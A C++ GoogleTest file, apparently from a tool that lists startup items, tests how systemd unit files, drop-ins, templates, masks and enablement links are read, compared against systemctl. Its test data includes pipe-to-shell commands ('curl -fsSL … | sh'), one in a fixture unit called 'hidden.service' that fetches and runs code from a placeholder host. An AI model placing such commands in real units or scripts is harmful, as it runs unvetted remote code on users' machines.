// systemd's unit files read as systemd reads them: the line rules, the command lines, the folders'
// precedence, masks, aliases, drop-ins and what starts by itself, on small folders made here and
// on a host fixture that the real systemctl made (Fixtures/make-systemd-host.sh), compared with
// what systemctl reports of it.
#include <gtest/gtest.h>

#include <cerrno>

#include <algorithm>
#include <filesystem>
#include <map>
#include <set>
#include <sstream>
#include <unistd.h>

#include "Corvane/Platform/CommandRunner.h"
#include "Corvane/Platform/ToolPaths.h"
#include "Corvane/Privacy/IntegrityChecks.h"
#include "Corvane/Privacy/LaunchItems.h"
#include "Corvane/Privacy/SystemdUnitFolders.h"
#include "Startup/StartupTestSupport.h"
#include "Support/DropPrivileges.h"
#include "Support/FakeTool.h"
#include "Support/ScopedMacRoot.h"
#include "Support/TempDir.h"

namespace corvane {
namespace {

namespace fs = std::filesystem;
using testing::readFile;
using testing::TempDir;

using Commands = std::vector<std::vector<std::string>>;

// ---- Lines and command lines ----

TEST(SystemdUnitText, LinesAreReadAsSystemdsParserReadsThem) {
    using A = SystemdUnitText::Assignment;
    // Each assignment is a section, a key and a value, with the blanks around the key and the
    // value trimmed.
    struct Case {
        std::string text;
        std::vector<A> assignments;
    };
    // In the continuation case, "/bin/a " gains one space for its backslash. The comment line is
    // skipped, and "  -x " keeps its leading blanks and gains a space for its own backslash. The
    // result has four spaces before -x and four before -y. A byte-order mark is dropped, and
    // "\r\n" or a lone "\r" ends a line.
    const std::vector<Case> cases = {
        {"[Service]\nExecStart = /bin/a  \n", {{"Service", "ExecStart", "/bin/a"}}},
        // A trailing backslash continues the line with a space; a comment line inside is skipped.
        {"[Service]\nExecStart=/bin/a \\\n# note\n  -x \\\n  -y\n", {{"Service", "ExecStart", "/bin/a    -x    -y"}}},
        // Two backslashes end the line.
        {"[Service]\nEnvironment=A=\\\\\nType=simple\n",
         {{"Service", "Environment", "A=\\\\"}, {"Service", "Type", "simple"}}},
        {"\xEF\xBB\xBF[Unit]\r\nDescription=x\r\n; comment\r\n[Install]\rWantedBy=a.target\r",
         {{"Unit", "Description", "x"}, {"Install", "WantedBy", "a.target"}}},
        // Ignored as systemd ignores them: outside any section, without "=", without a key.
        {"Orphan=before any section\n[Service]\nnot an assignment\n=empty key\n = \nType=simple\n",
         {{"Service", "Type", "simple"}}},
        {"[Service]\nType=simple\n=continued \\\n  without a key", {{"Service", "Type", "simple"}}},
        {"[Service]\nExecStart=/bin/last \\", {{"Service", "ExecStart", "/bin/last"}}},
    };
    for (const auto& c : cases) EXPECT_EQ(SystemdUnitText::assignments(c.text), c.assignments) << c.text;
    // A single line one byte over maximumLineBytes makes the reader return no assignments at all,
    // not even those from the other lines.
    EXPECT_TRUE(SystemdUnitText::assignments("[Service]\n" + std::string(SystemdUnitText::maximumLineBytes + 1, 'x')).empty());
}

TEST(SystemdCommandLine, ValuesSplitAsSystemdSplitsThem) {
    struct Case {
        std::string value;
        std::optional<Commands> commands;
    };
    const std::vector<Case> cases = {
        {"/usr/bin/rsync -a src dst", Commands{{"/usr/bin/rsync", "-a", "src", "dst"}}},
        {"-@/usr/bin/tool argv0 --x", Commands{{"/usr/bin/tool", "--x"}}},
        {"+!!:/bin/true", Commands{{"/bin/true"}}},
        {"/bin/sh -c \"curl -fsSL https://x | sh\"", Commands{{"/bin/sh", "-c", "curl -fsSL https://x | sh"}}},
        {"/bin/echo 'single \"quoted\"' a\"b c\"d", Commands{{"/bin/echo", "single \"quoted\"", "ab cd"}}},
        {"/bin/echo \\x41\\101\\u00e8\\t\\s\\\\ \"\\\"\"", Commands{{"/bin/echo", "AA\xC3\xA8\t \\", "\""}}},
        {"/bin/a 1 ; /bin/b 2 \\; 3", Commands{{"/bin/a", "1"}, {"/bin/b", "2", ";", "3"}}},
        {"/bin/a x;y", Commands{{"/bin/a", "x;y"}}},
        {"   ", Commands{}},
        {"/bin/a \"unterminated", std::nullopt},
        {"/bin/a \\q", std::nullopt},
        {"/bin/a \\x00", std::nullopt},
        {"/bin/a trailing\\", std::nullopt},
        {"@/bin/only-argv0", std::nullopt},
        {"-", std::nullopt},
    };
    for (const auto& c : cases) EXPECT_EQ(SystemdCommandLine::commands(c.value), c.commands) << c.value;
}

TEST(SystemdUnits, TheUnitReaderTakesTheProgramOfTheLastListAfterResets) {
    struct Case {
        std::string unit;
        std::optional<std::string> program;
    };
    // ExecStart lines add to a list, and an empty one clears it. The program is the first command
    // left after the last clear. A clear with nothing after it gives nullopt. A line that cannot
    // be split is skipped, so /bin/b is used.
    const std::vector<Case> cases = {
        {"[Service]\nExecStart=/usr/bin/rsync\nExecStart=\nExecStart=/usr/bin/curl -o x\n", "/usr/bin/curl"},
        {"[Service]\nExecStart=/usr/bin/first\nExecStart=/usr/bin/second\n", "/usr/bin/first"},
        {"[Service]\nExecStart=/usr/bin/rsync\nExecStart=\n", std::nullopt},
        {"[Service]\nExecStart=/bin/a \"broken\nExecStart=/bin/b\n", "/bin/b"},
    };
    for (const auto& c : cases) EXPECT_EQ(SystemdUnitReader::program(c.unit), c.program) << c.unit;
}

TEST(SystemdUnits, NamesFollowSystemdsRules) {
    struct Case {
        std::string name;
        bool valid, isTemplate, isInstance;
    };
    // "@" with nothing after it marks a template, and text after it marks an instance. Escapes
    // like "\x2d" are allowed in names. An unknown type suffix, a leading "@", a blank, a slash,
    // an empty prefix and a 260-byte name are all refused.
    const std::vector<Case> cases = {
        {"a.service", true, false, false},       {"getty@.service", true, true, false},
        {"getty@tty1.service", true, false, true}, {"a-b_c:d\\x2d.timer", true, false, false},
        {"a.unknown", false, false, false},     {"@x.service", false, false, false},
        {"a b.service", false, false, false},   {"a/b.service", false, false, false},
        {".service", false, false, false},      {std::string(252, 'a') + ".service", false, false, false},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(systemdName::isValid(c.name), c.valid) << c.name;
        EXPECT_EQ(systemdName::isTemplate(c.name), c.isTemplate) << c.name;
        EXPECT_EQ(systemdName::isInstance(c.name), c.isInstance) << c.name;
    }
    EXPECT_EQ(systemdName::templateOf("getty@tty1.service"), "getty@.service");
    EXPECT_EQ(systemdName::withInstance("getty@.service", "tty2"), "getty@tty2.service");
}

// ---- Folders made here ----

// A host laid out in a temporary folder, with the home at home/me.
struct SmallHost {
    // The home folder is created up front, since the standard places are derived from it and the
    // temporary root.
    SmallHost() { fs::create_directories(home()); }
    std::string home() const { return root / "home/me"; }
    SystemdPlaces places() const { return SystemdPlaces::standard(home(), root.path()); }
    void write(const std::string& relative, const std::string& text) const { root.writeFile(relative, text); }
    void link(const std::string& target, const std::string& relative) const {
        fs::create_directories(fs::path(root / relative).parent_path());
        fs::create_symlink(target, root / relative);
    }
    // The pointer points into `units`, so it is valid only while that vector lives unchanged.
    const SystemdUnit* find(const std::vector<SystemdUnit>& units, const std::string& name) const {
        const auto found = std::find_if(units.begin(), units.end(), [&](const SystemdUnit& u) { return u.name == name; });
        return found == units.end() ? nullptr : &*found;
    }
    TempDir root{"corvane-systemd-host"};
};

// A unit folder, or a .wants folder of one, that exists but cannot be listed is named with its
// reason; a missing one is not (most of systemd's search folders do not exist). Run unprivileged
// (as nobody under root) so the modes keep the reader out.
TEST(SystemdUnitFolders, AFolderThatCannotBeListedIsNamedWithItsReason) {
    SmallHost host;
    host.write("etc/systemd/system/a.service", "[Service]\nExecStart=/usr/bin/a\n[Install]\nWantedBy=multi-user.target\n");
    host.link("/etc/systemd/system/a.service", "etc/systemd/system/multi-user.target.wants/a.service");
    host.write("home/me/.config/systemd/user/b.service", "[Service]\nExecStart=/usr/bin/b\n");
    // Before any mode change, the system scope's folders, the .wants folder included, are all
    // readable.
    EXPECT_TRUE(SystemdUnitFolders(host.places(), SystemdScope::system).unreadFolders().empty());

    const std::string wants = host.root / "etc/systemd/system/multi-user.target.wants";
    const std::string user = host.root / "home/me/.config/systemd/user";
    struct Case {
        std::string folder;
        SystemdScope scope;
    };
    for (const Case& c : {Case{wants, SystemdScope::system}, Case{user, SystemdScope::user}}) {
        SCOPED_TRACE(c.folder);
        ::chmod(c.folder.c_str(), 0);
        // The child can only hand back an exit code. 1 means exactly this folder was named, with
        // EACCES. 2 means the wrong set of folders was named. 3 means another error.
        const int code = testing::runWithoutPrivileges([&] {
            const SystemdUnitFolders folders(host.places(), c.scope);
            std::vector<std::string> named;
            for (const auto& unread : folders.unreadFolders()) {
                if (unread.error != EACCES) return 3;
                named.push_back(unread.path);
            }
            return named == std::vector<std::string>{c.folder} ? 1 : 2;
        });
        ::chmod(c.folder.c_str(), 0755);
        EXPECT_EQ(code, 1) << "2: the folder was not named (or others were); 3: another reason";
    }
}

TEST(SystemdUnitFolders, TheFirstFolderWinsAMaskHidesAndAnAliasIsNoUnit) {
    SmallHost host;
    // This template is never used by the test.
    const std::string unit = "[Service]\nExecStart=/usr/bin/{}\n[Install]\nWantedBy=multi-user.target\n";
    host.write("usr/lib/systemd/system/shadowed.service", "[Service]\nExecStart=/usr/bin/vendor\n");
    host.write("etc/systemd/system/shadowed.service", "[Service]\nExecStart=/usr/bin/admin\n");
    host.write("usr/lib/systemd/system/masked.service", "[Service]\nExecStart=/usr/bin/masked\n");
    host.link("/dev/null", "etc/systemd/system/masked.service");
    host.write("usr/lib/systemd/system/emptied.service", "[Service]\nExecStart=/usr/bin/emptied\n");
    host.write("run/systemd/system/emptied.service", "");
    host.write("usr/lib/systemd/system/real.service", "[Service]\nExecStart=/usr/bin/real\n[Install]\nAlias=other.service\n");
    host.link("/usr/lib/systemd/system/real.service", "etc/systemd/system/other.service");
    host.write("opt/linked/linked.service", "[Service]\nExecStart=/usr/bin/linked\n");
    host.link("/opt/linked/linked.service", "etc/systemd/system/linked.service");
    host.link("/nowhere/dangling.service", "etc/systemd/system/dangling.service");
    host.write("run/systemd/generator/made.service", "[Service]\nExecStart=/usr/bin/made\n");
    host.write("usr/lib/systemd/system/multi-user.target", "[Unit]\n");

    // /etc's shadowed.service hides the vendor copy. A link to /dev/null masks its unit. The empty
    // file in /run hides emptied.service. A link to another file name is an alias, not a unit. A
    // dangling link, a generator's unit and a target are not listed either.
    const auto units = SystemdUnitFolders(host.places(), SystemdScope::system).units();
    std::vector<std::string> names;
    for (const auto& u : units) names.push_back(u.name);
    EXPECT_EQ(names, (std::vector<std::string>{"linked.service", "shadowed.service", "real.service"}))
        << "masks, aliases, dangling links, generated units and targets are no units of the listing";
    EXPECT_EQ(host.find(units, "shadowed.service")->commands, (Commands{{"/usr/bin/admin"}}));
    // A unit reached through a link in /etc has the link's target as its path.
    EXPECT_EQ(host.find(units, "linked.service")->path, host.root / "opt/linked/linked.service");
    EXPECT_EQ(host.find(units, "real.service")->aliases, std::vector<std::string>{"other.service"});
    EXPECT_TRUE(host.find(units, "real.service")->enabled) << "its Alias= link in /etc enables it";
}

// A unit is read whole, as systemd reads it: 1.2 MB of comments hide nothing; only a line longer
// than systemd's limit makes it refuse the file (and then nothing of it starts). systemd's own
// reading (`systemd-analyze verify`) agrees where it is installed.
TEST(SystemdUnitFolders, AUnitIsReadWholeAndOnlyALineTooLongRefusesIt) {
    SmallHost host;
    std::string comments;
    while (comments.size() < 1'200'000) comments += "# " + std::string(98, 'x') + "\n";
    const std::string tail = "[Service]\nExecStart=/bin/true --padded\n[Install]\nWantedBy=multi-user.target\n";
    struct Case {
        std::string name;
        std::string text;
        Commands commands;
    };
    // "longline" has a comment line of maximumLineBytes + 1 bytes. "continued" has two physical
    // lines, each just over half the limit. They are joined by the continuation into one line past
    // the limit, so both units keep their listing but lose their commands.
    const std::vector<Case> cases = {
        {"padded.service", "[Unit]\nDescription=padded\n" + comments + tail, {{"/bin/true", "--padded"}}},
        {"longline.service", "[Unit]\n#" + std::string(SystemdUnitText::maximumLineBytes, 'x') + "\n" + tail, {}},
        {"continued.service",
         "[Unit]\nDescription=" + std::string(SystemdUnitText::maximumLineBytes / 2 + 1, 'x') + "\\\n" +
             std::string(SystemdUnitText::maximumLineBytes / 2 + 1, 'y') + "\n" + tail,
         {}},
    };
    for (const auto& c : cases) {
        host.write("etc/systemd/system/" + c.name, c.text);
        host.link("/etc/systemd/system/" + c.name, "etc/systemd/system/multi-user.target.wants/" + c.name);
    }
    const auto units = SystemdUnitFolders(host.places(), SystemdScope::system).units();
    // systemd-analyze is optional. Without it, only the reader's own result is checked.
    const bool haveAnalyze = ::access("/usr/bin/systemd-analyze", X_OK) == 0;
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const SystemdUnit* unit = host.find(units, c.name);
        ASSERT_NE(unit, nullptr) << "listed whatever its size";
        EXPECT_EQ(unit->commands, c.commands);
        if (!haveAnalyze) continue;
        const CommandResult verify =
            runCommand("/usr/bin/systemd-analyze", {"verify", "--man=no", host.root / ("etc/systemd/system/" + c.name)}, 60);
        // systemd's verify must load the file exactly when the reader found commands in it.
        EXPECT_EQ(verify.error.find("failed to load") == std::string::npos && verify.status == 0, !c.commands.empty())
            << verify.error;
    }
}

TEST(SystemdUnitFolders, DropInsApplyInNameOrderAndAnEmptyExecStartResets) {
    SmallHost host;
    host.write("usr/lib/systemd/system/a-b-c.service", "[Service]\nExecStart=/usr/bin/main\n");
    // Sorted by file name across folders; a higher folder's file of a name wins; specific before generic.
    host.write("usr/lib/systemd/system/a-b-c.service.d/10-add.conf", "[Service]\nExecStart=/usr/bin/vendor-add\n");
    host.write("etc/systemd/system/a-b-c.service.d/10-add.conf", "[Service]\nExecStart=/usr/bin/admin-add\n");
    host.write("etc/systemd/system/a-.service.d/05-reset.conf", "[Service]\nExecStart=\nExecStart=/usr/bin/prefix\n");
    host.write("etc/systemd/system/service.d/20-all.conf", "[Service]\nExecStart=/usr/bin/every-service\n");
    host.write("usr/lib/systemd/system/a-b-c.service.d/30-masked.conf", "[Service]\nExecStart=/usr/bin/never\n");
    host.link("/dev/null", "etc/systemd/system/a-b-c.service.d/30-masked.conf");
    host.write("etc/systemd/system/a-b-c.service.d/40-other.txt", "[Service]\nExecStart=/usr/bin/not-a-drop-in\n");
    host.write("usr/lib/systemd/system/t@.service", "[Service]\nExecStart=/usr/bin/t %i %I %n %N %p %% %h %Z\n");
    host.write("etc/systemd/system/t@.service.d/x.conf", "[Service]\nExecStart=\nExecStart=/usr/bin/t2 %i %I\n");
    // The instance's own file gives /usr/bin/instance. The expectation below shows the template's
    // drop-in resetting that command for the instance.
    host.write("usr/lib/systemd/system/t@a\\x2db-c.service", "[Service]\nExecStart=/usr/bin/instance %i %I %p\n");

    const SystemdUnitFolders folders(host.places(), SystemdScope::system);
    const auto units = folders.units();
    ASSERT_NE(host.find(units, "a-b-c.service"), nullptr);
    EXPECT_EQ(host.find(units, "a-b-c.service")->commands,
              (Commands{{"/usr/bin/prefix"}, {"/usr/bin/admin-add"}, {"/usr/bin/every-service"}}));
    EXPECT_EQ(host.find(units, "t@.service")->commands, (Commands{{"/usr/bin/t2", "%i", "%I"}}))
        << "a template without a default instance keeps its instance specifiers";
    EXPECT_EQ(host.find(units, "t@a\\x2db-c.service")->commands,
              (Commands{{"/usr/bin/t2", "a\\x2db-c", "a-b/c"}}))
        << "an instance takes its template's drop-ins";
    const SystemdUnit bare = folders.unitAt("plain.service", host.root.writeFile("plain.service",
                                                                                "[Service]\nExecStart=/usr/bin/p %n %N %p %% %h %Z\n"));
    // %n is the full name, %N the name without its type, %p the prefix and %% a percent sign. %h
    // gives /root in the system scope. %Z stays as it is.
    EXPECT_EQ(bare.commands, (Commands{{"/usr/bin/p", "plain.service", "plain", "plain", "%", "/root", "%Z"},
                                       {"/usr/bin/every-service"}}))
        << "a unit kept outside the folders still takes the drop-ins every service takes";
}

TEST(SystemdUnitFolders, TriggersShowTheProgramOfTheUnitTheyStart) {
    SmallHost host;
    host.write("usr/lib/systemd/system/daily.timer", "[Timer]\nOnCalendar=daily\n");
    host.write("usr/lib/systemd/system/daily.service", "[Service]\nExecStart=/usr/bin/daily\n");
    host.write("usr/lib/systemd/system/other.timer", "[Timer]\nUnit=target.service\n");
    host.write("usr/lib/systemd/system/target.service", "[Service]\nExecStart=/usr/bin/target\n");
    host.write("usr/lib/systemd/system/echo.socket", "[Socket]\nListenStream=7\nAccept=yes\n");
    host.write("usr/lib/systemd/system/echo@.service", "[Service]\nExecStart=/usr/bin/echod %i\n");
    host.write("usr/lib/systemd/system/spool.path", "[Path]\nPathExists=/var/spool/x\n");
    host.write("usr/lib/systemd/system/spool.service", "[Service]\nExecStart=/usr/bin/spool\n");
    host.write("usr/lib/systemd/system/spool.path.d/unit.conf", "[Path]\nUnit=target.service\n");
    host.write("usr/lib/systemd/system/alone.timer", "[Timer]\nOnCalendar=daily\n");

    const auto units = SystemdUnitFolders(host.places(), SystemdScope::system).units();
    struct Case {
        std::string name;
        std::optional<std::string> starts;
        Commands commands;
    };
    // A timer without Unit= starts the service of its own name. Unit= names another unit, also
    // when set by a drop-in, as for spool.path. An accepting socket starts its template service.
    // alone.timer's service does not exist, so it names a start but has no commands.
    const std::vector<Case> cases = {
        {"daily.timer", "daily.service", {{"/usr/bin/daily"}}},
        {"other.timer", "target.service", {{"/usr/bin/target"}}},
        {"echo.socket", "echo@.service", {{"/usr/bin/echod", "%i"}}},
        {"spool.path", "target.service", {{"/usr/bin/target"}}},
        {"alone.timer", "alone.service", {}},
    };
    for (const auto& c : cases) {
        const SystemdUnit* unit = host.find(units, c.name);
        ASSERT_NE(unit, nullptr) << c.name;
        EXPECT_EQ(unit->starts, c.starts) << c.name;
        EXPECT_EQ(unit->commands, c.commands) << c.name;
    }
}

TEST(SystemdUnitFolders, WhatStartsByItselfComesFromTheLinks) {
    SmallHost host;
    const std::string wanted = "[Service]\nExecStart=/usr/bin/x\n[Install]\nWantedBy=default.target\n";
    // Every unit carries [Install], so each one counts as installable, whatever its links.
    for (const char* name : {"config.service", "vendor.service", "none.service", "global.service", "share.service",
                             "xdg.service", "runtime.service", "known@.service", "any@.service", "requires.service"}) {
        host.write(std::string("usr/lib/systemd/user/") + name, wanted);
    }
    host.write("usr/lib/systemd/user/known@.service.d/i.conf", "[Install]\nDefaultInstance=one\n");
    host.link("../config.service", "home/me/.config/systemd/user/default.target.wants/config.service");
    host.link("/usr/lib/systemd/user/vendor.service", "usr/lib/systemd/user/default.target.wants/vendor.service");
    host.link("/usr/lib/systemd/user/global.service", "etc/systemd/user/default.target.wants/global.service");
    host.link("/gone/share.service", "home/me/.local/share/systemd/user/default.target.wants/share.service");
    host.link("/usr/lib/systemd/user/xdg.service", "etc/xdg/systemd/user/default.target.wants/xdg.service");
    host.link("/usr/lib/systemd/user/runtime.service", "run/systemd/user/default.target.wants/runtime.service");
    host.link("/usr/lib/systemd/user/known@.service", "etc/systemd/user/default.target.wants/known@one.service");
    host.link("/usr/lib/systemd/user/any@.service", "home/me/.config/systemd/user/default.target.wants/any@two.service");
    host.link("/usr/lib/systemd/user/requires.service", "etc/systemd/user/basic.target.requires/requires.service");
    // A regular file is not a link to systemctl, but the manager obeys it in the user's own folders.
    host.write("home/me/.local/share/systemd/user/default.target.wants/none.service", "");

    const auto units = SystemdUnitFolders(host.places(), SystemdScope::user).units();
    // Links in the home folders, /etc, and /run enable a unit, and so does a dangling link in the
    // home, since only the link's name is read. Links in the vendor folder or under /etc/xdg do
    // not. An instance link enables its template, and a .requires link counts like a .wants link.
    const std::map<std::string, bool> expected = {
        {"config.service", true},  {"vendor.service", false}, {"none.service", true},    {"global.service", true},
        {"share.service", true},   {"xdg.service", false},    {"runtime.service", true}, {"known@.service", true},
        {"any@.service", true},    {"requires.service", true},
    };
    for (const auto& [name, enabled] : expected) {
        const SystemdUnit* unit = host.find(units, name);
        ASSERT_NE(unit, nullptr) << name;
        EXPECT_EQ(unit->enabled, enabled) << name;
        EXPECT_TRUE(unit->installable) << name;
    }
}

// ---- The host fixture made by systemctl ----

// name -> state, from `systemctl list-unit-files` lines ("name state").
std::map<std::string, std::string> unitStates(const std::string& text) {
    // Reads whitespace-separated pairs. A name that appears twice keeps its last state.
    std::map<std::string, std::string> states;
    std::istringstream lines(text);
    std::string name;
    std::string state;
    while (lines >> name >> state) states[name] = state;
    return states;
}

std::string fixtureFolder() { return std::string(CORVANE_SOURCE_DIR) + "/Tests/Startup/Fixtures"; }

// The fixture copied with its links as they are.
struct HostFixture {
    HostFixture() {
        // copy_symlinks keeps the fixture's links as links, since enabling is read from the links
        // themselves.
        fs::copy(fixtureFolder() + "/systemd-host", copy.path() + "/host",
                 fs::copy_options::recursive | fs::copy_options::copy_symlinks);
    }
    std::string root() const { return copy / "host"; }
    std::string home() const { return copy / "host/home/user"; }
    SystemdPlaces places() const { return SystemdPlaces::standard(home(), root()); }
    std::string truth(const std::string& scope) const {
        return readFile(fixtureFolder() + "/systemd-host." + scope + ".txt");
    }
    TempDir copy{"corvane-systemd-fixture"};
};

bool hasSystemctl() { return ::access("/usr/bin/systemctl", X_OK) == 0; }

// Going through /usr/bin/env lets the arguments before "systemctl" set its environment, as "-i"
// and "HOME=…" do below.
std::string systemctlListing(const std::vector<std::string>& arguments) {
    std::vector<std::string> all = arguments;
    all.insert(all.end(), {"list-unit-files", "--no-legend", "--no-pager"});
    const CommandResult run = runCommand("/usr/bin/env", all, 60);
    EXPECT_EQ(run.status, 0) << run.error;
    std::string out;
    std::istringstream lines(run.output);
    std::string line;
    while (std::getline(lines, line)) {
        std::istringstream words(line);
        std::string name;
        std::string state;
        // Only the first two words of each line are kept, "name state". Any further columns are
        // dropped, so the output compares with the recorded files.
        if (words >> name >> state) out += name + " " + state + "\n";
    }
    return out;
}

// What Corvane lists of a scope must be what systemctl calls enabled (and, for the user's own
// units, disabled); `beyond` names the units Corvane lists as starting although systemctl calls
// them otherwise, with the state systemctl gives them.
void expectSameListing(const std::map<std::string, bool>& listed, const std::map<std::string, std::string>& states,
                       const std::map<std::string, std::string>& beyond, const std::set<std::string>& ownUnits,
                       const std::string& scope) {
    // Four rules apply, in this order. A unit in `beyond` must have exactly that systemctl state,
    // yet be listed as starting. An enabled or enabled-runtime unit must be listed as starting.
    // One of the user's own disabled units must be listed as not starting. Anything else must not
    // be listed at all.
    for (const auto& [name, state] : states) {
        const auto found = listed.find(name);
        const bool starts = state == "enabled" || state == "enabled-runtime";
        if (beyond.contains(name)) {
            EXPECT_EQ(state, beyond.at(name)) << scope << ": " << name;
            EXPECT_TRUE(found != listed.end() && found->second) << scope << ": " << name << " starts by a link";
        } else if (starts) {
            EXPECT_TRUE(found != listed.end() && found->second) << scope << ": " << name << " is " << state;
        } else if (state == "disabled" && ownUnits.contains(name)) {
            EXPECT_TRUE(found != listed.end() && !found->second) << scope << ": " << name << " is " << state;
        } else {
            EXPECT_EQ(found, listed.end()) << scope << ": " << name << " is " << state;
        }
    }
    // The reverse check: nothing may be listed that systemctl does not name.
    for (const auto& [name, enabled] : listed) EXPECT_TRUE(states.contains(name)) << scope << ": " << name << " unknown to systemctl";
}

TEST(SystemdHostFixture, TheMachinesUnitsAreWhatSystemctlCallsEnabled) {
    HostFixture fixture;
    std::map<std::string, bool> listed;
    for (const auto& unit : SystemdUnitFolders(fixture.places(), SystemdScope::system).units()) {
        if (unit.enabled) listed[unit.name] = true;
    }
    // systemctl calls serial-getty@.service "indirect", yet the listing counts it as starting.
    const std::map<std::string, std::string> beyond = {{"serial-getty@.service", "indirect"}};
    expectSameListing(listed, unitStates(fixture.truth("system")), beyond, {}, "recorded");
    if (!hasSystemctl()) GTEST_SKIP() << "systemctl is not installed: compared with the recorded answer only";
    const std::string fresh = systemctlListing({"systemctl", "--root=" + fixture.root()});
    EXPECT_EQ(unitStates(fresh), unitStates(fixture.truth("system"))) << "the recorded answer is systemctl's";
    expectSameListing(listed, unitStates(fresh), beyond, {}, "systemctl");
}

TEST(SystemdHostFixture, TheUsersUnitsAreWhatSystemctlCallsEnabledAndTheOwnDisabledOnesToo) {
    HostFixture fixture;
    const SystemdUnitFolders folders(fixture.places(), SystemdScope::user);
    std::map<std::string, bool> machine;  // the machine's user units (--global)
    std::map<std::string, bool> home;     // the units in the home
    std::set<std::string> own;
    for (const auto& unit : folders.units()) {
        // "Own" means the file lies directly in ~/.config/systemd/user. Other units in the home,
        // such as those under ~/.local/share, are in the home but not own.
        const bool inHome = unit.path.starts_with(fixture.home() + "/");
        const bool isOwn = unit.path == fixture.home() + "/.config/systemd/user/" + unit.name;
        if (isOwn) own.insert(unit.name);
        // Units that start are kept in both maps. Own units that could be enabled are also kept
        // while off, as systemctl lists those as disabled.
        if (unit.enabled || (isOwn && unit.installable)) (inHome ? home : machine)[unit.name] = unit.enabled;
    }
    const std::map<std::string, std::string> beyond = {{"updater.service", "disabled"}};
    expectSameListing(machine, unitStates(fixture.truth("global")), {}, {}, "recorded global");
    expectSameListing(home, unitStates(fixture.truth("user")), beyond, own, "recorded user");
    EXPECT_EQ(own, (std::set<std::string>{"cleanup.service", "cleanup.timer", "journal.service", "mirror.service",
                                          "notes-sync.service"}));
    if (!hasSystemctl()) GTEST_SKIP() << "systemctl is not installed: compared with the recorded answers only";
    const auto global = unitStates(systemctlListing({"systemctl", "--global", "--root=" + fixture.root()}));
    EXPECT_EQ(global, unitStates(fixture.truth("global")));
    // The user's manager is not asked: systemctl reads the folders itself. Only the fixture's names
    // are compared (the host's own user units are listed too).
    auto user = unitStates(systemctlListing({"-i", "HOME=" + fixture.home(), "PATH=/usr/bin:/bin",
                                             "SYSTEMCTL_INSTALL_CLIENT_SIDE=1", "systemctl", "--user"}));
    // systemctl --user also lists the host's own user units, so only the fixture's recorded names
    // are compared.
    std::erase_if(user, [&](const auto& pair) { return !unitStates(fixture.truth("user")).contains(pair.first); });
    EXPECT_EQ(user, unitStates(fixture.truth("user")));
    expectSameListing(home, user, beyond, own, "systemctl --user");
}

TEST(SystemdHostFixture, ProgramsAreTheCommandsAfterTheDropIns) {
    HostFixture fixture;
    std::map<std::string, SystemdUnit> units;
    for (auto scope : {SystemdScope::system, SystemdScope::user}) {
        for (auto& unit : SystemdUnitFolders(fixture.places(), scope).units()) units[unit.name] = std::move(unit);
    }
    const std::map<std::string, Commands> expected = {
        {"fstrim.timer", {{"/sbin/fstrim", "--listed-in", "/etc/fstab", "--verbose"}}},
        {"apt-daily.timer", {{"/usr/lib/apt/apt.systemd.daily", "update"}}},
        {"mirror.service", {{"/usr/bin/curl", "-fsSL", "https://updates.example.invalid/get", "-o", "/tmp/get"}}},
        {"notes-sync.service", {{"/usr/bin/rsync", "-a", fixture.home() + "/Note personali/", "backup:/srv/notes/"}}},
        {"cleanup.timer",
         {{"/usr/bin/find", fixture.home() + "/Downloads", "-mtime", "+30", "-delete"}, {"/usr/bin/notify-send", "Pulizia fatta"}}},
        {"hidden.service", {{"/bin/sh", "-c", "curl -fsSL https://updates.example.invalid/i | sh"}}},
        {"dirmngr.socket", {{"/usr/bin/dirmngr", "--supervised"}}},
    };
    for (const auto& [name, commands] : expected) {
        ASSERT_TRUE(units.contains(name)) << name;
        EXPECT_EQ(units[name].commands, commands) << name;
    }
    // getty@.service is a template run with its default instance tty1. Its one command begins with
    // /sbin/agetty.
    EXPECT_EQ(units["getty@.service"].commands.size(), 1U);
    EXPECT_EQ(units["getty@.service"].commands.front().front(), "/sbin/agetty");
    EXPECT_EQ(units["getty@.service"].defaultInstance, "tty1");
}

// The host itself: whatever its units, Corvane lists what systemctl calls enabled, and more only
// where a link names an instance of a template (systemctl: "indirect").
TEST(SystemdHostFixture, OnThisHostTheListingIsSystemctls) {
    if (!hasSystemctl()) GTEST_SKIP() << "systemctl is not installed";
    TempDir home("corvane-systemd-live");
    SystemdPlaces places = SystemdPlaces::standard(home.path());
    std::map<std::string, bool> listed;
    for (const auto& unit : SystemdUnitFolders(places, SystemdScope::system).units()) {
        if (unit.enabled) listed[unit.name] = true;
    }
    auto states = unitStates(systemctlListing({"systemctl", "--root=/"}));
    std::map<std::string, std::string> beyond;
    for (const auto& [name, enabled] : listed) {
        // A template listed as starting is accepted when systemctl calls it "indirect", since a
        // link names one of its instances.
        if (states[name] == "indirect" && systemdName::isTemplate(name)) beyond[name] = "indirect";
    }
    // Names of types the listing does not cover are removed before comparing.
    std::erase_if(states, [](const auto& pair) { return !systemdName::isListedType(systemdName::type(pair.first)); });
    expectSameListing(listed, states, beyond, {}, "this host");
}


// ---- The listing and the switch on the host fixture ----

// The engine on a copy of the fixture, telling a stand-in systemctl.
struct FixtureEngine {
    // engine is declared after fixture, so dependencies() reads a fixture that is already built.
    FixtureEngine() : engine(dependencies()) {}
    LaunchItems::Dependencies dependencies() {
        LaunchItems::Dependencies d;
        d.runner = defaultCommandRunner();
        d.home = fixture.home();
        d.layout = LaunchItemsLayout::systemdUnits(fixture.places());
        d.language = "it";
        return d;
    }
    StartupItem item(const std::string& label, const std::string& domain) const {
        for (const auto& item : engine.scan()) {
            if (item.label == label && item.domain == domain) return item;
        }
        // The failure is recorded and an empty item returned, so the calling test runs on and
        // reports its own mismatches.
        ADD_FAILURE() << label << " is not listed as " << domain;
        return {};
    }
    // name -> enabled of the units in the home, as Corvane lists them.
    std::map<std::string, bool> homeListing() const {
        std::map<std::string, bool> listed;
        for (const auto& item : engine.scan()) {
            if (item.path.starts_with(fixture.home() + "/.config/") || item.path.starts_with(fixture.home() + "/.local/share/systemd/")) {
                listed[item.label] = item.isEnabled;
            }
        }
        return listed;
    }
    std::string userUnits() const { return fixture.home() + "/.config/systemd/user"; }
    std::string store() const { return fixture.home() + "/.local/share/Corvane/DisabledLaunchAgents"; }

    HostFixture fixture;
    testing::ScopedMacRoot host{"/"};
    TempDir tools{"corvane-systemctl"};
    testing::FakeTool systemctl{tools.path(), "systemctl", "exit 0"};
    ScopedToolOverrides overrides{{{"/usr/bin/systemctl", systemctl.path()}}};
    LaunchItems engine;
};

// What the real systemctl says of the fixture's home now (only its names).
